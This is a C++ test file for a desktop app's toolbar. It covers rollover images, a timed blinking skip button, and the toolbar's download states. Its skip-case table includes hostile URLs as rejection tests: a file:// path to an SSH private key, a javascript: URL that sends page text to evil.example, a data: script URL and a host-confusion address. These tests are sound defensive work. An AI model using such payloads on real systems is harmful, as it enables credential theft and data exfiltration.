// The toolbar's image buttons in simulated time: rollovers, the blink of the
// skip button, the two toolbar states and the skip itself.
#include <fstream>
#include <optional>

#include "platform/core/text.h"
#include "tests/support/window_fixture.h"

namespace morvane::testing {
namespace {

bool shown(gen& w, const char* name) {
  const auto& c = w.canvas(name);
  return c.Visible() && c.Top() == 2;
}
bool hidden(gen& w, const char* name) {
  const auto& c = w.canvas(name);
  return !c.Visible() && c.Top() == -50;
}

class Toolbar : public WindowFixture {
 protected:
  void SetUp() override {
    WindowFixture::SetUp();
    start();
  }
  // Starts the toolbar's downloading state, as the download does.
  void downloadStarts() {
    w().timer("Tvisu2").setMode(1);
    clock.advance(period("Tvisu2"));
  }
  // Skip images shown, as a string: "1", "3", "12"...
  std::string skipShown() {
    std::string s;
    for (const char* n : {"skip1", "skip2", "skip3"}) {
      if (w().canvas(n).Visible()) s += n[4];
    }
    return s;
  }
};

// --- Rollovers ---------------------------------------------------------------

struct Rollover {
  const char* what;
  void (*before)(gen&);  // brings the buttons into the case's starting state
  void (*act)(gen&);
  std::vector<const char*> shownAfter;
  std::vector<const char*> hiddenAfter;
};

void nothing(gen&) {}
void closeHover(gen& w) { w.canvas("fer1").raiseMouseEnter(); }
void menuHover(gen& w) { w.canvas("men1").raiseMouseEnter(); }
void skipHover(gen& w) { w.canvas("skip1").raiseMouseEnter(); }

const Rollover kRollovers[] = {
    {"entering the close button", nothing, closeHover, {"fer2"}, {"fer1"}},
    {"leaving the close button", closeHover, [](gen& w) { w.canvas("fer2").raiseMouseExit(); }, {"fer1"}, {"fer2"}},
    {"entering the menu button", nothing, menuHover, {"men2"}, {"men1"}},
    {"leaving the menu button", menuHover, [](gen& w) { w.canvas("men2").raiseMouseExit(); }, {"men1"}, {"men2"}},
    {"moving over the main view, close hover up",
     closeHover,
     [](gen& w) { w.webHost("web").raiseMouseMove(10, 10); },
     {"fer1"},
     {"fer2"}},
    {"moving over the main view, close normal up",
     nothing,
     [](gen& w) { w.webHost("web").raiseMouseMove(10, 10); },
     {"fer1", "men1", "skip1"},
     {"fer2", "men2"}},
    {"moving over the menu button, close hover up",
     closeHover,
     [](gen& w) { w.canvas("men1").raiseMouseMove(1, 1); },
     {"fer1", "men1"},
     {"fer2", "men2"}},
    {"moving over the menu button, close normal up",
     nothing,
     [](gen& w) { w.canvas("men1").raiseMouseMove(1, 1); },
     {"fer1", "men1"},
     {"fer2", "men2"}},
    {"entering the skip button", nothing, skipHover, {"skip2"}, {"skip1", "skip3"}},
    {"leaving the skip button",
     skipHover,
     [](gen& w) { w.canvas("skip2").raiseMouseExit(); },
     {"skip1"},
     {"skip2", "skip3"}},
};

TEST_F(Toolbar, RolloverTable) {
  for (const Rollover& r : kRollovers) {
    SCOPED_TRACE(r.what);
    implicit::resetGen();
    gen& g = start();
    r.before(g);
    r.act(g);
    for (const char* n : r.shownAfter) EXPECT_TRUE(shown(g, n)) << n << " shown";
    for (const char* n : r.hiddenAfter) EXPECT_TRUE(hidden(g, n)) << n << " hidden";
  }
}

TEST_F(Toolbar, LeavingTheSkipHoverImageWhenItIsNotUpChangesNothing) {
  gen& g = w();
  g.canvas("skip2").raiseMouseExit();
  EXPECT_TRUE(shown(g, "skip1"));
  EXPECT_TRUE(hidden(g, "skip2"));
  EXPECT_TRUE(hidden(g, "skip3"));
}

// --- Blink and toolbar states ---------------------------------------------------

TEST_F(Toolbar, DownloadingStateShowsBarsAndBlinksForTwoPointEightSeconds) {
  gen& g = w();
  downloadStarts();  // from here: a step every period of tsk, the end after one of tst
  EXPECT_EQ(g.label("titre").Left(), 90);
  EXPECT_TRUE(g.bar("P1").Visible());
  EXPECT_TRUE(g.bar("P11").Visible());
  EXPECT_TRUE(g.label("load").Visible());
  EXPECT_TRUE(shown(g, "skip1"));

  // 2800 ms of 400 ms steps: seven steps, the last one together with the end.
  const int step = period("tsk");
  ASSERT_EQ(period("tst") % step, 0);
  const int steps = period("tst") / step;
  ASSERT_EQ(steps % 2, 1);
  // The steps before the end: the images alternate.
  std::string seen, expected;
  for (int i = 1; i < steps; ++i) {
    clock.advance(step);
    seen += skipShown() + " ";
    expected += i % 2 ? "3 " : "1 ";
  }
  EXPECT_EQ(seen, expected);
  // tsk and tst fall due together (tsk armed first, so it fires first).
  clock.advance(step);
  EXPECT_TRUE(shown(g, "skip1"));
  EXPECT_TRUE(hidden(g, "skip3"));
  EXPECT_FALSE(armed("tsk"));
  EXPECT_FALSE(armed("tst"));
  clock.advance(2000);
  EXPECT_TRUE(shown(g, "skip1"));
  EXPECT_TRUE(hidden(g, "skip3"));
}

TEST_F(Toolbar, BlinkEndsOnTheNormalImageWhenTheEndFiresBeforeTheLastStep) {
  gen& g = w();
  // The downloading state's steps, with the end armed before the steps so
  // that it fires first when both fall due.
  g.timer("tst").setMode(1);
  g.timer("tsk").setMode(2);
  const int steps = period("tst") / period("tsk");
  for (int i = 1; i < steps; ++i) clock.advance(period("tsk"));
  EXPECT_EQ(skipShown(), "1");
  clock.advance(period("tsk"));
  EXPECT_TRUE(shown(g, "skip1"));
  EXPECT_TRUE(hidden(g, "skip3"));
  EXPECT_FALSE(armed("tsk"));
  clock.advance(2000);
  EXPECT_TRUE(shown(g, "skip1"));
}

TEST_F(Toolbar, BlinkEndWhileTheAlternateImageIsUpRestoresTheNormalImage) {
  gen& g = w();
  downloadStarts();
  clock.advance(period("tsk"));  // alternate image up
  ASSERT_TRUE(shown(g, "skip3"));
  g.timer("tst").setMode(0);
  g.tst_Action(g.timer("tst"));
  EXPECT_TRUE(shown(g, "skip1"));
  EXPECT_TRUE(hidden(g, "skip3"));
  EXPECT_FALSE(armed("tsk"));
}

TEST_F(Toolbar, HoveringDuringTheBlinkStopsItForGood) {
  gen& g = w();
  downloadStarts();
  clock.advance(period("tsk"));  // alternate image up
  ASSERT_TRUE(shown(g, "skip3"));
  g.canvas("skip1").raiseMouseEnter();
  EXPECT_TRUE(shown(g, "skip2"));
  EXPECT_TRUE(hidden(g, "skip1"));
  EXPECT_TRUE(hidden(g, "skip3"));
  EXPECT_FALSE(armed("tsk"));
  EXPECT_FALSE(armed("tst"));

  g.canvas("skip2").raiseMouseExit();
  EXPECT_TRUE(shown(g, "skip1"));
  EXPECT_TRUE(hidden(g, "skip2"));
  for (int i = 0; i < 20; ++i) {
    clock.advance(200);
    ASSERT_EQ(skipShown(), "1") << "at step " << i;
  }
}

TEST_F(Toolbar, DownloadStartWhileTheHoverImageIsUpShowsBothImages) {
  gen& g = w();
  g.canvas("skip1").raiseMouseEnter();
  ASSERT_TRUE(shown(g, "skip2"));
  downloadStarts();
  EXPECT_TRUE(shown(g, "skip1"));
  EXPECT_TRUE(shown(g, "skip2"));
  EXPECT_TRUE(hidden(g, "skip3"));
  EXPECT_EQ(g.canvas("skip1").Left(), g.canvas("skip2").Left());
  clock.advance(period("tsk"));
  EXPECT_TRUE(hidden(g, "skip1"));
  EXPECT_TRUE(shown(g, "skip3"));
  EXPECT_TRUE(shown(g, "skip2"));
}

TEST_F(Toolbar, StateWithoutDownloadClearsTheToolbar) {
  gen& g = w();
  downloadStarts();
  clock.advance(period("tsk"));
  g.label("load").setText("42%");
  g.label("titre").setText("Some caption");
  g.canvas("skip1").raiseMouseEnter();  // hover image up too
  g.timer("Tvisu2").setMode(1);         // blink restarted
  clock.advance(period("Tvisu2"));
  g.timer("Tvisu1").setMode(1);
  clock.advance(period("Tvisu1"));
  EXPECT_EQ(g.label("load").Text(), "");
  EXPECT_EQ(g.label("titre").Text(), "");
  for (const char* n : {"skip1", "skip2", "skip3"}) EXPECT_TRUE(hidden(g, n)) << n;
  EXPECT_FALSE(g.label("load").Visible());
  EXPECT_FALSE(g.bar("P1").Visible());
  EXPECT_FALSE(g.bar("P11").Visible());
  EXPECT_EQ(g.label("titre").Left(), 5);
  EXPECT_FALSE(armed("tsk"));
  EXPECT_FALSE(armed("tst"));
  clock.advance(period("tst") + period("tsk"));
  EXPECT_EQ(skipShown(), "");
}

// --- The skip ----------------------------------------------------------------------

struct SkipCase {
  const char* what;
  std::string url;                          // the menu's last title: the item judged and the page loaded
  bool marker;                              // that item is complete
  std::optional<std::string> expectedLoad;  // "": the item's local index file; none: nothing loaded
  bool cancels;
};

TEST_F(Toolbar, SkipTable) {
  const std::string base = contentBase();
  const std::string web = "web" + base.substr(4);
  const std::string other = "127.0.0.1:9/vostrim1/actu/data_morvane/";
  // www names an earlier, complete item throughout, as between a choice and
  // the start of its download: the skip judges the item of url all the same.
  const ItemNames earlier = itemNames(listAddressPrefix() + "earlier.txt");
  const SkipCase cases[] = {
      {"complete item: the local copy", base + "item_2/load.html", true, "", false},
      {"incomplete item: the page on the server", base + "item_2/load.html", false, base + "item_2/", true},
      {"the same with a web: address", web + "item_2/load.html", false, web + "item_2/", true},
      {"address without load.html: loaded unchanged", base + "item_2.txt", false, base + "item_2.txt", true},
      {"only the first load.html goes", base + "item_2load.html/load.html", false, base + "item_2/load.html", true},
      // An invalid item, or an address off the content server: nothing is
      // loaded, the rest of the skip runs.
      {"invalid item", base + "a/b/load.html", false, std::nullopt, true},
      {"item outside the list prefix", "http://elsewhere/a.html", false, std::nullopt, true},
      {"a local file", "file:///home/user/.ssh/id_ed25519", false, std::nullopt, true},
      {"a script", "javascript:void(new Image().src='http://evil.example/x?'+document.body.innerText)", false,
       std::nullopt, true},
      {"a data address", "data:text/html,%3Cscript%3Ealert(1)%3C/script%3E", false, std::nullopt, true},
      {"another host", "web://" + other + "item_2/load.html", false, std::nullopt, true},
      {"another host behind the content host's name",
       "web://" + base.substr(7, base.find('/', 7) - 7) + "@" + other + "item_2/load.html", false, std::nullopt, true},
      {"another scheme", "https" + base.substr(4) + "item_2/load.html", false, std::nullopt, true},
  };
  for (const SkipCase& c : cases) {
    SCOPED_TRACE(c.what);
    implicit::resetGen();
    gen& g = start();
    const int unhandled = platform::unhandledCount();
    std::filesystem::remove_all(dataPath());
    std::filesystem::create_directories(dataPath());
    std::ofstream(completionMarker(earlier)->path()) << "";
    const ItemNames names = itemNames(listAddressFromTitle(c.url));
    if (c.marker) std::ofstream(completionMarker(names)->path()) << "";
    g.label("www").setText(listAddressPrefix() + "earlier.txt");
    g.label("url").setText(c.url);
    auto& frame = static_cast<platform::testing::ScriptedWebView&>(*g.w1).frame();
    const std::size_t loadsBefore = frame.loads.size();

    EXPECT_FALSE(g.canvas("skip2").raiseMouseDown(3, 3));

    EXPECT_EQ(platform::unhandledCount(), unhandled);
    if (!c.expectedLoad) {
      EXPECT_EQ(frame.loads.size(), loadsBefore);
    } else {
      ASSERT_EQ(frame.loads.size(), loadsBefore + 1);
      const std::string expected =
          c.expectedLoad->empty() ? platform::NewURLFromFile(localIndexFile(names))->Str() : *c.expectedLoad;
      EXPECT_EQ(frame.lastLoad(), expected);
    }
    EXPECT_EQ(g.timer("Tstop").armed(), c.cancels);
    EXPECT_TRUE(g.timer("Tvisu1").armed());
    // Taking the names creates nothing.
    if (names.valid) {
      EXPECT_FALSE(std::filesystem::exists(documentFolder(names)->path()));
    }
    EXPECT_EQ(isComplete(names), c.marker);

    clock.advance(period("Tvisu1"));  // the toolbar without a download
    for (const char* n : {"skip1", "skip2", "skip3"}) EXPECT_TRUE(hidden(g, n)) << n;
  }
}

}  // namespace
}  // namespace morvane::testing
